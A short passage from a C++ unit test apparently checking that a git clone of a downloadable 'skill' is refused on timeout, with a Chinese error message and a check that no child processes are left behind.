        run_git(store, {"git", "clone", "-q", "--", silent, repo.string()}, {}, {}, git, [&] { timed(); });
        ADD_FAILURE() << "the clone ended on its own";
    } catch (const CloneRefused& e) {
        EXPECT_EQ(std::string(e.what()), "Skill 下载超时，未安装：超过 1 秒");
    }
    ::close(fd);
    EXPECT_EQ(processes_under(dir.path()), std::vector<std::string>{});
}
